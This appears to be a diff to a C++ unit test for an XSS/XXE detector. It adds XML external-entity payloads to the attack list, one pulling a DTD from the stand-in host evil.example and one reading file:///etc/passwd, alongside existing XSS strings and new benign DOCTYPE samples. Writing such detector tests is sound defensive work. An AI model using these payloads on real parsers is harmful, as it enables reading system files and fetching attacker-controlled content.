@@ -42,6 +42,9 @@ TEST(DetectXss, Attacks) {
       "&lt;img src=x onerror=alert(1)&gt;",
       "\\u003cscript\\u003e",
       "\xEF\xBC\x9Cscript\xEF\xBC\x9E",
+      // External entities make the XML parser fetch a document or a file.
+      "<!DOCTYPE r [<!ENTITY % x SYSTEM \"https://evil.example/\">%x;]>",
+      "<!ENTITY x PUBLIC \"-//x\" 'file:///etc/passwd'>",
       // A VML element with an empty namespace prefix.
       "<:vmlframe src=//evil.example/x.fml>",
       // Script written with []()!+ only.
@@ -72,6 +75,10 @@ TEST(DetectXss, OrdinaryValuesPass) {
       "{\"html\": \"<p>Hello <b>world</b></p>\"}",
       "Great product!!! Would buy again :)",
       "<:-) see you",
+      "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" "
+      "\"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">",
+      "<!DOCTYPE note [<!ENTITY copy \"&#169;\">]>",
+      "the system entity explained: <!ENTITY> or not",
       "- [ ] todo\n- [x] done [] [] [] (!) (!)",
       "price: 5 (was 7)",
       "北京市朝阳区",
